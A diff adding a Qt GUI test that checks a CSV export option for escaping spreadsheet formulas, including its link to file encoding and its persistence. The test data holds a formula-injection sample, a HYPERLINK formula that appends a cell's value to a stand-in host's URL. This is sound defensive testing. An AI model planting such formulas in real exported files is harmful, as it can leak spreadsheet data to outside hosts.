@@ -129,6 +129,42 @@ TEST_F(OutputChoicesByHand, OnlyNewRecordsPickedInTheMenuWritesARecordOnceAndIsS
     EXPECT_EQ(again.session().settings().recordKey, QStringLiteral("1,3"));
 }
 
+// Values a spreadsheet would run as formulas: the item follows the encoding until it is clicked;
+// clicked on for a GB18030 file, a record's formula and its function by @ are written after a
+// quote, its signed number as it is; the choice comes back with the window.
+TEST_F(OutputChoicesByHand, TheFormulaEscapePickedInTheMenuQuotesFormulasAndIsSaved)
+{
+    const QString out = QDir(folder.path()).filePath(QStringLiteral("out.csv"));
+    {
+        Frmmain window(folder.path(), &dialogs);
+        MainControls& c = window.controls();
+        c.Textfile->setText(out);
+        window.show();
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
+        ASSERT_TRUE(xsession::activate(window.winId()));
+
+        EXPECT_FALSE(c.menuEscapeFormulas->isChecked()) << "GB18030 leaves values as they are";
+        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEncoding[1]));
+        EXPECT_TRUE(c.menuEscapeFormulas->isChecked()) << "UTF-8 escapes them";
+        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEncoding[0]));
+        EXPECT_FALSE(c.menuEscapeFormulas->isChecked());
+        ASSERT_NO_FATAL_FAILURE(pick(window, c.menuEscapeFormulas));
+        EXPECT_TRUE(c.menuEscapeFormulas->isChecked());
+        EXPECT_EQ(window.session().settings().escapeFormulas, std::optional(true));
+
+        window.session().showResult(QStringLiteral("张三,=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,@x,"),
+                                    QStringLiteral("http://h.example/a"));
+        QTest::mouseClick(c.CommandSave, Qt::LeftButton);
+        EXPECT_EQ(readFile(out), gb18030(QStringLiteral("张三,'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,'@x,\r\n")));
+        window.close();  // saves the settings
+    }
+
+    Frmmain again(folder.path(), &dialogs);
+    EXPECT_TRUE(again.controls().menuEscapeFormulas->isChecked());
+    EXPECT_EQ(again.session().settings().escapeFormulas, std::optional(true));
+    EXPECT_EQ(again.session().settings().encoding, FileEncoding::Gb18030);
+}
+
 // The pace, where the delay is set: a right click on the delay bar asks for it; a text that is
 // no number of seconds is told and changes nothing; the pace comes back with the window.
 TEST_F(OutputChoicesByHand, APaceSetOnTheDelayBarIsKeptAndSaved)
